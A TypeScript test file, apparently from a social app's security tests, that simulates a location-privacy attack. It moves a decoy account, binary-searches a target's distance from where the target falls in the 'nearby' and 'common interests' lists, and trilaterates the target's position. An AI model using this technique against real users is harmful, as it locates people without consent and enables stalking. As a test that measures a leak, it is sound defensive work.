// The list-order probe of the attack script: a decoy account is moved along a line from the
// attacker, and where the target falls before or after it in a list tells whether the target is
// nearer than the decoy. Halving the step each round gives the target's distance from each of three
// vantage points, and from those their position. Positions are written straight into the database,
// as if every account had waited out the minute between two moves.
import type { DB } from '../src/db.js';
import { haversineKm } from '../src/social/geo.js';

interface Account {
  id: number;
  token: string;
}

export interface ListOrderProbe {
  db: DB;
  person(fields?: Record<string, unknown>): Promise<Account>;
  send(
    method: string,
    path: string,
    body?: unknown,
    token?: string,
  ): Promise<{ status: number; body: { data?: unknown } }>;
}

const ROUNDS = 30;

/** The point `km` away from (lat, lng) along a bearing in degrees. */
function along(lat: number, lng: number, bearing: number, km: number): [number, number] {
  const d = km / 6371.0088;
  const b = (bearing * Math.PI) / 180;
  const p1 = (lat * Math.PI) / 180;
  const p2 = Math.asin(Math.sin(p1) * Math.cos(d) + Math.cos(p1) * Math.sin(d) * Math.cos(b));
  const l2 =
    (lng * Math.PI) / 180 +
    Math.atan2(Math.sin(b) * Math.sin(d) * Math.cos(p1), Math.cos(d) - Math.sin(p1) * Math.sin(p2));
  return [(p2 * 180) / Math.PI, (l2 * 180) / Math.PI];
}

/** The point whose distances to the vantages fit the readings best, by ever finer grids. */
function trilaterate(vantages: [number, number][], readings: number[], guess: [number, number]) {
  let best = guess;
  let span = 0.05;
  for (let level = 0; level < 6; level++) {
    const step = span / 20;
    let bestError = Infinity;
    const centre = best;
    for (let dy = -span; dy <= span; dy += step) {
      for (let dx = -span; dx <= span; dx += step) {
        const lat = centre[0] + dy;
        const lng = centre[1] + dx;
        const error = vantages.reduce(
          (sum, [vLat, vLng], i) => sum + (haversineKm(vLat, vLng, lat, lng) - readings[i]) ** 2,
          0,
        );
        if (error < bestError) {
          bestError = error;
          best = [lat, lng];
        }
      }
    }
    span = step * 2;
  }
  return best;
}

/** Metres between the target and the position found from each list's order. */
export async function probeListOrder({ db, person, send }: ListOrderProbe) {
  const truth: [number, number] = [38.7401, -9.1622];
  const shared = { interests: '["6","13","25"]' };
  const target = await person({ latitude: truth[0], longitude: truth[1], ...shared });
  const attacker = await person({ latitude: null, longitude: null, ...shared });
  const decoy = await person({ latitude: null, longitude: null, ...shared });
  const place = (id: number, [latitude, longitude]: [number, number]) =>
    db.run('UPDATE users SET latitude = ?, longitude = ? WHERE id = ?', [latitude, longitude, id]);

  const ids = (list: unknown) =>
    Array.isArray(list) ? list.map((card) => (card as { id?: unknown }).id) : [];
  const lists: Record<string, () => Promise<unknown[]>> = {
    nearby: async () =>
      ids(
        (await send('GET', '/discover/nearby?page=0&per_page=100', undefined, attacker.token)).body
          .data,
      ),
    'common interests': async () => {
      const answer = await send('GET', '/discover', undefined, attacker.token);
      const data = answer.body.data as { similar_interest_users?: unknown } | undefined;
      return ids(data?.similar_interest_users);
    },
  };

  // the attacker starts from the distance the target's profile shows, about 3 km from each vantage
  const vantages = [0, 120, 240].map((bearing) => along(truth[0], truth[1], bearing, 3));
  const errors: Record<string, number> = {};
  let requests = 0;
  for (const [name, read] of Object.entries(lists)) {
    const readings: number[] = [];
    for (const vantage of vantages) {
      await place(attacker.id, vantage);
      let near = 0;
      let far = 8;
      for (let round = 0; round < ROUNDS; round++) {
        const r = (near + far) / 2;
        // the decoy walks away from the vantage along a bearing of its own
        await place(decoy.id, along(vantage[0], vantage[1], 45, r));
        const order = await read();
        requests += 1;
        const before = order.indexOf(target.id) < order.indexOf(decoy.id);
        if (before) far = r;
        else near = r;
      }
      readings.push((near + far) / 2);
    }
    const found = trilaterate(vantages, readings, along(truth[0], truth[1], 300, 1));
    errors[name] = haversineKm(truth[0], truth[1], found[0], found[1]) * 1000;
  }
  return { errors, requests };
}
